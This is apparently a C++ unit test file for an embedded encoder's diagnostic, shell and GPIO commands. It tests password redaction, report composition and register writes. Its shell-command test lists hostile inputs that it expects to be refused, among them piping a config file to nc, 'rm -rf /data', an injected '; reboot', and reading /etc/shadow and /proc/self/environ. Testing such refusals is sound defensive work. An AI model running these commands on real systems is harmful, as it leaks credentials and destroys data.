// The encoder's diagnostic and GPIO commands through the real command
// queue: file replies under their headers on loopback, the system report
// from staged command outputs and fixture /proc files, and the register
// accesses of the GPIO command.

#include <sys/stat.h>

#include <string>
#include <vector>

#include "diag_reply.h"
#include "handler_fixture.h"
#include "stream/ucast_list.h"
#include "sim_registers.h"
#include "stream/stream_state.h"

namespace ostrel_testing {
namespace {

using box::testing::UdpPeer;

class DiagTest : public HandlerTest {
protected:
    void TearDown() override {
        ResetUcastList();
        HandlerTest::TearDown();
    }
    static std::string Way(const UdpPeer& peer) { return "\"127.0.0.1@" + std::to_string(peer.port()) + "\""; }
};

TEST_F(DiagTest, SystemMessagesAnswerTheirFilesUnderTheirHeaders) {
    root_.WriteFile("/version/version", "{\n\"software_version\": \"1.10.2\",\n}\n");
    root_.WriteFile("/uuid/uuid", "0f1e2d3c\n");
    UdpPeer front, elsewhere;
    Run(front.port(), Cmd("getSystemMsg", "{\"get_version\":\"echo\",\"get_uuid\":" + Way(elsewhere) +
                                              ",\"get_hardware_info\":5,\"get_net_config\":\"nowhere\"}"));
    EXPECT_EQ(front.Receive(10000), "[version]\n{\n\"software_version\": \"1.10.2\",\n}\n");
    EXPECT_EQ(elsewhere.Receive(10000), "[uuid]\n0f1e2d3c\n");
    EXPECT_EQ(front.Receive(300), "<none>");  // a way that is no text or no address answers nothing

    // A file that is not there: the header alone.
    Run(front.port(), Cmd("getLog", "{\"get_rc_log\":\"echo\"}"));
    EXPECT_EQ(front.Receive(10000), "[rc_log]\n");
}

TEST_F(DiagTest, NoReplyCarriesTheRtspPassword) {
    auto cfg = Singleton<SoftwareConfig>::instance();
    cfg->SetConfig(SoftwareConfig::kRtspPasswd, std::string("U2VjcmV0Q2lwaGVyVGV4dA=="));
    cfg->SaveConfig();
    root_.WriteFile("/proc/umap/sys", "copied U2VjcmV0Q2lwaGVyVGV4dA== here\n");
    UdpPeer front;
    Run(front.port(), Cmd("getSystemMsg", "{\"get_venc_config\":\"echo\"}"));
    std::string venc = front.Receive(10000);
    EXPECT_EQ(venc.rfind("[venc]\n", 0), 0u) << venc;
    EXPECT_NE(venc.find("kRtspPasswd=******"), std::string::npos);
    EXPECT_EQ(venc.find("U2VjcmV0Q2lwaGVyVGV4dA=="), std::string::npos);
    Run(front.port(), Cmd("getLog", "{\"get_sys_log\":\"echo\"}"));
    EXPECT_EQ(front.Receive(10000), "[sys_log]\ncopied ****** here\n");
}

TEST_F(DiagTest, TheSystemReportIsComposedFromOutputsAndFiles) {
    box::SetCommandOutput("iostat -c", "3.5");
    box::SetCommandOutput("cat /proc/uptime | awk -F.", "0d.1h:2m:3s");
    box::SetCommandOutput("cat /proc/cpuinfo", "4\n");
    box::SetCommandOutput("cat /proc/uptime | awk '{print $2/$1/4*100}'", "97.5");
    box::SetCommandOutput("free -m", "total 1024M | used 200M | free 824M");
    box::SetCommandOutput("df -h", "total 16M | used 40%");
    root_.WriteFile("/proc/cmdline", "mem=512M console=ttyAMA0 mtdparts=sfc:1M(boot),16M(rootfs)\n");
    root_.WriteFile("/proc/version", "Linux version 4.9.37 (gcc version 6.3.0 (Board_V1.0.0.0) ) #5 SMP\n");
    root_.WriteFile("/version/version", "{\n\"software_version\": \"1.10.2\",\n}\n");
    root_.WriteFile("/uuid/uuid", "abcd\n");
    UdpPeer front;
    Run(front.port(), Cmd("getSystemMsg", "{\"get_sys_info\":\"echo\"}"));
    EXPECT_EQ(front.Receive(10000),
              "[sys_info]\n"
              "CPU: 3.5%\n"
              "Runing time: 0d.1h:2m:3s\n"
              "Iidleness: 97.5%\n"
              "OS Mem: 512M\n"
              "Memory Status: total 1024M | used 200M | free 824M\n"
              "Flash Size: rootfs 16M | total 16M | used 40%\n"
              "U-Boot Version: <null>\n"
              "Kernel Version: #5 SMP\n"
              "Compiler Version: V1.0.0.0\n"
              "Software Version: 1.10.2\n"
              "UUID: abcd\n");
    // Composed here and written as a file: no echo through a shell.
    for (const std::string& line : Journal()) EXPECT_EQ(line.find("echo"), std::string::npos) << line;
}

TEST_F(DiagTest, ShellMessagesRunOnePlainCommandOnly) {
    box::SetCommandOutput("top -n 1", "Mem: 100K used\n");
    box::SetCommandOutput("df -h", "rootfs 16M\n");
    const std::string refused = "[shell_cmd]\nrm/reboot/poweroff/halt/kill are not supported in this API\n";
    struct Row {
        std::string cmd;
        const char* ran;  // journal line, nullptr: nothing ran
        std::string reply;
    } rows[] = {
        {"top", "top -n 1", "[shell_cmd]\nMem: 100K used\n"},
        {"df -h", "df -h", "[shell_cmd]\nrootfs 16M\n"},
        {"killall ostrel", nullptr, refused},
        {"rm -rf /data", nullptr, refused},
        {"df -h; reboot", nullptr, refused},
        {"cat /data/net.ini | nc 10.0.0.1 80", nullptr, refused},
        {"df " + std::string(1100, 'h'), nullptr, refused},
        // Nothing of the system, no device, no standard input, nothing
        // that never ends.
        {"cat /etc/shadow", nullptr, refused},
        {"cat /proc/self/environ", nullptr, refused},
        {"cat /dev/zero", nullptr, refused},
        {"cat", nullptr, refused},
        {"netstat -c", nullptr, refused},
        {"du -a /", nullptr, refused},
        {"cat /data/net.ini", "cat /data/net.ini", "[shell_cmd]\n"},
    };
    for (const Row& r : rows) {
        SCOPED_TRACE(r.cmd.substr(0, 40));
        box::ClearCommandJournal();
        UdpPeer front;
        cJSON* value = cJSON_CreateObject();
        cJSON_AddStringToObject(value, "cmd", r.cmd.c_str());
        cJSON_AddStringToObject(value, "reply_way", "echo");
        char* text = cJSON_PrintUnformatted(value);
        Run(front.port(), Cmd("getShellMsg", text));
        cJSON_free(text);
        cJSON_Delete(value);
        EXPECT_EQ(front.Receive(10000), r.reply);
        const std::vector<std::string> journal = Journal();
        EXPECT_EQ(journal, r.ran ? std::vector<std::string>{r.ran} : std::vector<std::string>());
    }

    // A command that would print for ever is stopped, its output cut.
    {
        box::ClearCommandJournal();
        box::SetCommandOutput("netstat -an", std::string(200000, 'n'), 0, box::kRunsForever);
        UdpPeer front;
        Run(front.port(), Cmd("getShellMsg", "{\"cmd\":\"netstat -an\",\"reply_way\":\"echo\"}"));
        EXPECT_EQ(front.Receive(10000), "[shell_cmd]\n" + std::string(box::kMaxDiagnosticOutput, 'n'));
        EXPECT_EQ(Journal(), std::vector<std::string>{"netstat -an"});
    }

    // Without a reply way the command runs and nobody is answered.
    box::ClearCommandJournal();
    UdpPeer front;
    Run(front.port(), Cmd("getShellMsg", "{\"cmd\":\"df -h\"}"));
    EXPECT_EQ(front.Receive(300), "<none>");
    EXPECT_EQ(Journal(), std::vector<std::string>{"df -h"});
    Run(front.port(), Cmd("getShellMsg", "{\"cmd\":7,\"reply_way\":\"echo\"}"));
    EXPECT_EQ(front.Receive(300), "<none>");
}

TEST_F(DiagTest, LogRepliesListsAndLongTexts) {
    // Two live receivers of the main stream around one whose life ran out.
    ResetUcastList();
    const char* receivers[] = {"10.0.0.7", "10.0.0.6", "10.0.0.8"};
    const int lives[] = {3, 0, 1};
    for (int i = 0; i < 3; ++i) {
        snprintf(g_stream.UcastList[0].ip[i], sizeof(g_stream.UcastList[0].ip[i]), "%s", receivers[i]);
        g_stream.UcastList[0].life[i] = lives[i];
    }
    root_.WriteFile("/proc/umap/vi", "vi state\n");
    std::string big;
    for (int i = 0; i < 3000; ++i) big += "line " + std::to_string(i) + " " + std::string(40, 'v') + "\n";
    root_.WriteFile("/proc/media-mem", big);
    // The working folder is the root's top.
    root_.WriteFile("/log/a.log", "first\n");
    root_.WriteFile("/log/b.log", "second");

    UdpPeer front;
    front.SetReceiveBuffer(1 << 20);
    Run(front.port(), Cmd("getLog", "{\"get_elog\":\"echo\",\"get_vi_log\":\"echo\",\"get_media-mem\":\"echo\","
                                    "\"get_mcast_list\":\"echo\",\"get_amcast_list\":\"echo\"}"));
    EXPECT_EQ(front.Receive(10000), "[elog]\n==> a.log <==\nfirst\n==> b.log <==\nsecond\n");
    EXPECT_EQ(front.Receive(10000), "[vi_log]\nvi state\n");
    std::string joined;
    int parts = 0;
    for (std::string part = front.Receive(10000); part.rfind("[media-mem]\n", 0) == 0; part = front.Receive(2000)) {
        ++parts;
        EXPECT_LE(part.size(), 65507u);
        joined += part.substr(12);
        if (joined.size() >= big.size()) break;
    }
    EXPECT_GE(parts, 2);
    EXPECT_EQ(joined, big);
    EXPECT_EQ(front.Receive(10000), "[mcast_info]\n10.0.0.7\n10.0.0.8\n");
    EXPECT_EQ(front.Receive(10000), "[mcast_info]\n");
    EXPECT_EQ(root_.ReadFile("/tmp/mcast.ini"), "10.0.0.7\n10.0.0.8\n");
}

TEST_F(DiagTest, GpioRequestsTouchExactlyTheirRegisters) {
    struct Row {
        const char* value;
        std::vector<platform::RegisterAccess> writes;  // 'W' accesses, in order
        int readValue;                                  // -1: no value reply
        bool refused;
    } rows[] = {
        {"{\"io_name\":\"gpio13_6\",\"io_mode\":\"out\",\"io_write\":1}",
         {{'W', 0x120F02CC, 0}, {'W', 0x12220400, 0x40}, {'W', 0x12220100, 0x40}}, -1, false},
        {"{\"io_name\":\"gpio0_3\",\"io_mode\":\"in\"}", {{'W', 0x120F01E0, 0}, {'W', 0x12150400, 0}}, 1, false},
        {"{\"io_name\":\"gpio20_2\",\"io_mode\":\"out\"}", {{'W', 0x12290400, 0x04}, {'W', 0x12290010, 0}}, -1, false},
        {"{\"io_reg\":\"0x1E0|0|0x12150040\",\"io_mode\":\"out\",\"io_write\":1}",
         {{'W', 0x120F01E0, 0}, {'W', 0x12150400, 0x10}, {'W', 0x12150040, 0x10}}, -1, false},
        // Groups 14 and 24 offer one pin each on this board.
        {"{\"io_name\":\"gpio14_5\",\"io_mode\":\"out\"}",
         {{'W', 0x120F02E8, 0}, {'W', 0x12230400, 0x20}, {'W', 0x12230080, 0}}, -1, false},
        {"{\"io_name\":\"gpio24_1\",\"io_mode\":\"out\",\"io_write\":1}",
         {{'W', 0x120F01A8, 0}, {'W', 0x122D0400, 0x02}, {'W', 0x122D0008, 0x02}}, -1, false},
        {"{\"io_name\":\"gpio14_4\",\"io_mode\":\"out\"}", {}, -1, true},
        {"{\"io_name\":\"gpio24_5\",\"io_mode\":\"out\"}", {}, -1, true},
        {"{\"io_name\":\"gpio10_2\",\"io_mode\":\"out\"}", {}, -1, true},
        {"{\"io_name\":\"gpio25_0\",\"io_mode\":\"out\"}", {}, -1, true},
        {"{\"io_name\":\"gpio3_8\",\"io_mode\":\"out\"}", {}, -1, true},
        {"{\"io_name\":\"gpio3\",\"io_mode\":\"out\"}", {}, -1, true},
        {"{\"io_name\":\"gpio3_1\",\"io_mode\":\"inout\"}", {}, -1, true},
        {"{\"io_name\":\"gpio3_1\"}", {}, -1, true},
        {"{\"io_name\":\"gpio3_1\",\"io_mode\":\"out\",\"io_write\":2}", {}, -1, true},
        {"{\"io_reg\":\"0x1E0|0|0x12150400\",\"io_mode\":\"in\"}", {}, -1, true},
        {"{\"io_reg\":\"0x1E0|0|0x12150000\",\"io_mode\":\"in\"}", {}, -1, true},
        {"{\"io_reg\":\"0x1E0|0|0x12150060\",\"io_mode\":\"in\"}", {}, -1, true},  // two pins at once
        {"{\"io_reg\":\"0x1E0|0|0x20000040\",\"io_mode\":\"out\"}", {}, -1, true},  // no GPIO group
        {"{\"io_reg\":\"0x13000000|5|0x12150040\",\"io_mode\":\"out\"}", {}, -1, true},  // no pin-mux register
        {"{\"io_reg\":\"0x1E0|0\",\"io_mode\":\"out\"}", {}, -1, true},
        {"{\"io_name\":\"uart1\",\"io_mode\":\"out\"}", {}, -1, true},
    };
    for (const Row& r : rows) {
        SCOPED_TRACE(r.value);
        platform::ClearRegisters();
        platform::PresetRegister(0x12150020, 0x08);  // gpio0_3 reads high
        UdpPeer front;
        Run(front.port(), Cmd("setGpioReg", r.value, "Gpio"));
        if (r.refused) {
            EXPECT_EQ(front.Receive(10000), "{\"Type\":\"ACK\",\"Function\":\"setGpioReg\",\"Value\":100001}");
        } else {
            if (r.readValue >= 0) {
                EXPECT_EQ(front.Receive(10000), "{\"Type\":\"Gpio\",\"Function\":\"setGpioReg\",\"Value\":{"
                                                "\"io_name\":\"gpio0_3\",\"io_value\":" +
                                                    std::to_string(r.readValue) + "}}");
            }
            EXPECT_EQ(front.Receive(10000), Ack("setGpioReg"));
        }
        EXPECT_EQ(front.Receive(300), "<none>");
        std::vector<platform::RegisterAccess> writes;
        for (const platform::RegisterAccess& a : platform::RegisterTrace())
            if (a.op == 'W') writes.push_back(a);
        ASSERT_EQ(writes.size(), r.writes.size());
        for (size_t i = 0; i < writes.size(); ++i) {
            EXPECT_EQ(writes[i].addr, r.writes[i].addr) << i;
            EXPECT_EQ(writes[i].value, r.writes[i].value) << i;
        }
    }
}

}  // namespace
}  // namespace ostrel_testing
